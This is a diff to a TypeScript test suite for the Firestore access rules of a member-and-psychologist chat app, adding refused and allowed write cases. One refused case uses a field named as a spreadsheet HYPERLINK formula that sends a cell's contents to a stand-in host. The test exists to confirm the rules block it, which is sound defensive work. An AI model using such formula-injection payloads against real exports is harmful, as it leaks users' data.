@@ -57,7 +57,7 @@ const FIXTURE: WireWrite[] = [
   { op: 'set', path: 'users/idle', data: { ...ADMIN, email: 'idle@acme.test' } },
   { op: 'set', path: 'users/gone', data: { ...MEMBER, activo: false, email: 'gone@acme.test' } },
   { op: 'set', path: 'users/psy', data: { ...PSYCHOLOGIST, activo: true, email: 'psy@acme.test', ocupado: false, tiempoChats: { i: '10' }, mediaSatisfaccion: { d: 4 }, numeroSatisfaciones: { i: '3' } } },
-  { op: 'set', path: 'users/psy2', data: { ...PSYCHOLOGIST, activo: true, email: 'psy2@acme.test', ocupado: false } },
+  { op: 'set', path: 'users/psy2', data: { ...PSYCHOLOGIST, activo: true, email: 'psy2@acme.test', ocupado: false, nLicencia: 'M-2' } },
   { op: 'set', path: 'users/ana', data: { ...MEMBER, email: 'ana@acme.test', organizacionNombre: 'ACME', nombre: 'Ana' } },
   { op: 'set', path: 'users/bea', data: { ...MEMBER, email: 'bea@acme.test', organizacionNombre: '', nombre: 'Bea' } },
   { op: 'set', path: 'users/nov', data: { ...MEMBER, email: 'nov@acme.test' } },
@@ -99,6 +99,17 @@ const REFUSED: Row[] = [
   ['a psychologist takes time off her own chat time', 'psy', (s) => updateDoc(u(s, 'psy'), { tiempoChats: increment(-5) })],
   ['a psychologist sets her own chat time outright', 'psy', (s) => updateDoc(u(s, 'psy'), { tiempoChats: 99_999 })],
   ['a sign-up update that adds a rating of one’s own', 'eva', (s) => updateDoc(u(s, 'eva'), { ...MEMBER, mediaSatisfaccion: 5 })],
+
+  // Fields no screen writes on one's own document: each would become a column of the users export.
+  ['a member adds a field named as a formula', 'ana', (s) => updateDoc(u(s, 'ana'), { '=HYPERLINK("http://x.test/?"&A1)': 'x' })],
+  ['a member merges a field of her own naming', 'ana', (s) => setDoc(u(s, 'ana'), { nota: 'x' }, { merge: true })],
+  ['a member adds a field beside the ones her profile writes', 'ana', (s) => updateDoc(u(s, 'ana'), { display_name: 'Ana', '+1': 1 })],
+  ['a member adds a nested field of her own naming', 'ana', (s) => updateDoc(u(s, 'ana'), { 'extra.sub': 1 })],
+  ['a member writes the password field', 'ana', (s) => updateDoc(u(s, 'ana'), { password: 'x' })],
+  ['a psychologist deletes the licence number an administrator wrote', 'psy2', (s) => updateDoc(u(s, 'psy2'), { email: 'psy2@acme.test', nLicencia: deleteField() })],
+  ['a sign-up update that adds a field of its own', 'eva', (s) => updateDoc(u(s, 'eva'), { ...MEMBER, '@x': 'y' })],
+  ['an unverified account adds a field of its own', 'nov', (s) => updateDoc(u(s, 'nov'), { '-x': 'y' })],
+  ['a first sign-in that makes a document with a field of its own', 'neo', (s) => setDoc(u(s, 'neo'), { email: 'neo@acme.test', uid: 'neo', '=x': 'y' })],
 
   // The fields chat screens write on the psychologist.
   ['a member sets the psychologist busy with a text', 'ana', (s) => updateDoc(u(s, 'psy'), { ocupado: 'sí' })],
@@ -156,7 +167,7 @@ const REFUSED: Row[] = [
   ['a member changes her access log', 'ana', (s) => updateDoc(doc(s, 'logsDeAcceso/a1'), { fecha: serverTimestamp() })],
 
   // All or nothing.
-  ['a batch of her own name and another member’s', 'ana', (s) => writeBatch(s).update(u(s, 'ana'), { nombre: 'Ana M.' }).update(u(s, 'bea'), { nombre: 'x' }).commit()],
+  ['a batch of her own name and another member’s', 'ana', (s) => writeBatch(s).update(u(s, 'ana'), { display_name: 'Ana M.' }).update(u(s, 'bea'), { nombre: 'x' }).commit()],
   ['a batch of her own access log and the psychologist’s role', 'ana', (s) => writeBatch(s).set(doc(s, 'logsDeAcceso/x'), { user: u(s, 'ana') }).update(u(s, 'psy'), { rol: 'Usuario/a' }).commit()],
   [
     'a transaction that sets the psychologist busy and renames another member',
@@ -175,7 +186,7 @@ const REFUSED: Row[] = [
     (s) =>
       runTransaction(s, async (t) => {
         await t.get(u(s, 'bea'));
-        t.update(u(s, 'ana'), { nombre: 'x' });
+        t.update(u(s, 'ana'), { display_name: 'x' });
       }),
   ],
   [
@@ -223,8 +234,25 @@ const PROBES: [name: string, uid: string, attempt: (s: Store, path: string) => P
 
 const ALLOWED: Row[] = [
   ['the sign-up update to the member row', 'eva', (s) => updateDoc(u(s, 'eva'), { ...MEMBER, organizacionNombre: 'ACME' })],
-  ['a member edits her profile', 'ana', (s) => updateDoc(u(s, 'ana'), { nombre: 'Ana M.', email: 'ana@acme.test' })],
-  ['an unverified account edits its own document', 'nov', (s) => updateDoc(u(s, 'nov'), { nombre: 'Nora' })],
+  ['a member edits her profile', 'ana', (s) => updateDoc(u(s, 'ana'), { display_name: 'Ana M.', email: 'ana@acme.test' })],
+  ['an unverified account edits its own document', 'nov', (s) => updateDoc(u(s, 'nov'), { display_name: 'Nora' })],
+  // Every field a screen writes on its owner's own document.
+  [
+    'the first sign-in makes the document, the sign-up update fills it',
+    'new1',
+    async (s) => {
+      await setDoc(u(s, 'new1'), { email: 'new1@acme.test', display_name: 'Nuevo', photo_url: '', uid: 'new1', phone_number: '', created_time: serverTimestamp() });
+      await updateDoc(u(s, 'new1'), { ...MEMBER, display_name: 'Nuevo', email: 'new1@acme.test', ocupado: false, organizacionNombre: 'ACME', online: false, negocio: doc(s, 'negocio/main'), condicionesAceptadas: true, idioma: 'ES' });
+    },
+  ],
+  ['the profile completion', 'ana', (s) => updateDoc(u(s, 'ana'), { display_name: 'Ana', age: 30, userSex: 'Female' })],
+  ['the profile: photo, company code, language and the code history', 'ana', (s) => updateDoc(u(s, 'ana'), { photo_url: 'p', organizacionNombre: 'ACME', idioma: 'EN', historicoOrganizacionNombre: arrayUnion('') })],
+  ['the presence and the sample chat guide', 'ana', (s) => updateDoc(u(s, 'ana'), { status: 'resumed', guiaChatsVista: true })],
+  ['a viewing, then the long list of viewings dropped', 'ana', async (s) => {
+    await updateDoc(u(s, 'ana'), { videosConsultados: increment(1), videosVistos: arrayUnion(doc(s, 'videos/v1')), detalleVideosVistos: arrayUnion({ nombreVideo: 'Respirar' }) });
+    await updateDoc(u(s, 'ana'), { detalleVideosVistos: deleteField() });
+  }],
+  ['a psychologist’s switches on the home screen', 'psy2', (s) => updateDoc(u(s, 'psy2'), { notificacionesInApp: true, online: true, lastLog: serverTimestamp(), ocupado: true })],
   ['a deactivated member logs her access', 'gone', (s) => setDoc(doc(s, 'logsDeAcceso/gone1'), { user: u(s, 'gone') })],
   ['a member passes her company’s gate', 'ana', (s) => getDocs(query(collection(s, 'empresa'), where('codigo', '==', 'ACME'), where('activa', '==', true)))],
   [
